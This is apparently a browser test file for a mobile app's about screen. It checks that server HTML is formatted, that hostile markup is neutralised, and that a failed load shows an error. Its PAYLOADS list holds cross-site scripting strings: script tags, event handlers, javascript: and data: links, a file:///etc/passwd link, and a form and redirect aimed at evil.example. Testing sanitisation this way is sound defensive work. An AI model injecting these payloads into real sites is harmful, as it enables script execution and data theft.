/*
 * Checks in a browser how the about screen treats the markup the server sends: good markup is
 * formatted, hostile markup stays inert, and a failed load leaves the body empty. The tests set
 * the 'aboutus' reply first and tap the tile afterwards, so the screen's request meets the
 * prepared answer. They share the app variable, which is assigned anew as each test opens the home
 * screen.
 */
import { describe, expect, it } from 'vitest';
import { AppSession, usePhone } from './support/app';
import { seriousViolations } from './support/axe';
import { openHome, opened, tapTile } from './support/content';

const phone = usePhone();
let app: AppSession;

const ABOUT =
  '<h2>Who we are</h2><p>A <strong>network</strong> of <em>field stations</em>.</p>' +
  '<ul><li>publications</li><li>events</li></ul>' +
  '<p>Read <a href="https://example.org/about">our charter</a>.</p>';

// Each tries to run code, reach outside the text, or take the page elsewhere.
const PAYLOADS = [
  '<script>window.__pwned = "script"; alert(1)</script>',
  '<img src="missing.png" onerror="window.__pwned = \'onerror\'; alert(2)" alt="x">',
  '<div onclick="window.__pwned = \'onclick\'" id="clickable">Click this text</div>',
  '<a href="https://example.org/ok" onclick="window.__pwned = \'link handler\'">web link with handler</a>',
  '<a href="javascript:window.__pwned = \'javascript\'">javascript link</a>',
  '<a href=" JaVaScRiPt:window.__pwned = \'mixed case\'">mixed-case javascript link</a>',
  '<a href="data:text/html,<script>alert(3)</script>">data link</a>',
  '<a href="vbscript:msgbox(4)">vbscript link</a>',
  '<a href="intent://scan/#Intent;scheme=zxing;end">intent link</a>',
  '<a href="file:///etc/passwd">file link</a>',
  '<a href="/homepage">relative link</a>',
  '<a href="#top">fragment link</a>',
  '<a href="https://example.org/new" target="_top">web link to the top window</a>',
  '<svg width="20" height="20"><script>window.__pwned = "svg"</script>' +
    '<a xlink:href="javascript:alert(5)"><text y="15">svg link</text></a></svg>',
  '<math><mtext><a href="javascript:alert(6)">math link</a></mtext></math>',
  '<iframe src="javascript:alert(7)"></iframe><iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
  '<form action="https://evil.example/steal"><input name="q" value="x"><button>Send form</button></form>',
  '<object data="javascript:alert(8)"></object><embed src="javascript:alert(9)">',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<style>ion-app { display: none !important; }</style>',
  '<p style="background:url(javascript:alert(10))">styled paragraph</p>',
].join('\n');

/**
 * Returns only once some element in the text area holds at least one character, so the checks that
 * follow do not run on an empty screen.
 */
async function openAbout(about: string) {
  app = await openHome(phone);
  app.api.on('aboutus', { json: { about } });
  await tapTile(app, 'About Us', 'about');
  await app.top().locator('.about-text').getByText(/./).first().waitFor();
}

describe('the about screen', () => {
  it('shows the markup as formatted text, opens its web link outside, and passes axe', async () => {
    await openAbout(ABOUT);
    const text = app.top().locator('.about-text');
    expect(await text.getByRole('heading', { name: 'Who we are' }).isVisible()).toBe(true);
    expect(await text.locator('strong').innerText()).toBe('network');
    expect(await text.getByRole('listitem').allInnerTexts()).toEqual(['publications', 'events']);
    // A '<' in the visible text would mean that tags were printed instead of formatted.
    expect(await text.innerText()).not.toContain('<');
    expect(await app.spinnerGone()).toBe(0);
    expect(await seriousViolations(app.page)).toEqual([]);

    // Focus and Enter show that the link works without a tap.
    await text.getByRole('link', { name: 'our charter' }).focus();
    await app.page.keyboard.press('Enter');
    // Each entry holds address, target and window features. It is polled because the opening may
    // come after the key press returns.
    await expect
      .poll(() => opened(app))
      .toEqual([['https://example.org/about', '_blank', 'noopener,noreferrer']]);
    expect(app.path()).toBe('/about');
  });

  it('runs nothing and follows nothing in hostile markup', async () => {
    app = await openHome(phone);
    const dialogs: string[] = [];
    // Both listeners are set before the markup loads, so that code running on load is noticed too.
    // With a listener in place Playwright leaves dialogs to it, and an open one would block the
    // page, hence the dismissal.
    app.page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const pages: string[] = [];
    app.context.on('page', (page) => pages.push(page.url()));
    app.api.on('aboutus', { json: { about: PAYLOADS } });
    await tapTile(app, 'About Us', 'about');
    const text = app.top().locator('.about-text');
    // This link has to survive the cleaning; without the wait, the checks for absent elements
    // could pass on an empty text.
    await text.getByText('web link with handler').waitFor();
    // One payload is a style rule that hides ion-app, so a visible app shows that the rule had no
    // effect.
    expect(await app.page.locator('ion-app').isVisible()).toBe(true);
    expect(
      await text.locator('script, iframe, object, embed, form, svg, base, meta, style').count(),
    ).toBe(0);

    await text.getByText('Click this text').click();
    const links = await text.locator('a').all();
    // PAYLOADS has twelve anchors: ten plain ones, one in svg and one in math. With fewer than
    // eleven left, the loop would pass without trying enough of them.
    expect(links.length).toBeGreaterThanOrEqual(11);
    for (const link of links) {
      await link.click();
      // Checked after each click, because a later link could hide an earlier move; '/homepage' is
      // the one aimed at another screen.
      expect(app.path()).toBe('/about');
    }
    await text.getByText('Send form').click();
    // Taps are handled in turn: once a tap after it has done its work, so has the form's.
    const before = (await opened(app)).length;
    await text.getByRole('link', { name: 'web link with handler' }).click();
    // The loop opens two addresses, ok and new, so this click should take the count from 2 to 3.
    await expect.poll(async () => (await opened(app)).length).toBe(before + 1);

    // The payloads write different words here, so a failure tells which one ran: 'onerror' points
    // to the image, 'svg' to the script in the drawing.
    expect(
      await app.page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned),
    ).toBeUndefined();
    // The alert numbers serve the same end: '5' would come from the svg link.
    expect(dialogs).toEqual([]);
    expect(pages).toEqual([]);
    expect(app.path()).toBe('/about');
    expect(await app.topScreen()).toBe('about');
    // Only the two web addresses reach the browser (the first once more, after the form); every
    // other link says it cannot be opened.
    expect(await opened(app)).toEqual([
      ['https://example.org/ok', '_blank', 'noopener,noreferrer'],
      ['https://example.org/new', '_blank', 'noopener,noreferrer'],
      ['https://example.org/ok', '_blank', 'noopener,noreferrer'],
    ]);
    expect(await app.toasts()).toContain('This link cannot be opened.');
    expect(await seriousViolations(app.page)).toEqual([]);
  });

  it('keeps the body empty and says so when the load fails', async () => {
    app = await openHome(phone);
    // The reply is an error with an HTML body, so the test also covers a body that must not be
    // shown as content.
    app.api.on('aboutus', { status: 502, body: '<html>Bad gateway</html>' });
    await tapTile(app, 'About Us', 'about');
    await app.waitForToast('Error While About Content Load.');
    // Compares the markup, not the visible text, so even an empty leftover element would fail.
    expect(await app.top().locator('.about-text').innerHTML()).toBe('');
    expect(await app.spinnerGone()).toBe(0);
    expect(await seriousViolations(app.page)).toEqual([]);
  });
});
